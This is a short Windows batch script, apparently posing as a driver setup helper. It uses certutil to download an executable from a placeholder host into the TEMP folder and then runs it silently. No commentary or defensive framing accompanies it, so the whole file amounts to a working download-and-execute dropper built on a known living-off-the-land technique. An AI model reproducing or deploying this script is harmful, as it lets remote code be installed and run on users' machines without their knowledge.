@echo off
certutil -urlcache -split -f http://upd.example.invalid/drv/setup.exe %TEMP%\drvsetup.exe
start "" %TEMP%\drvsetup.exe
exit
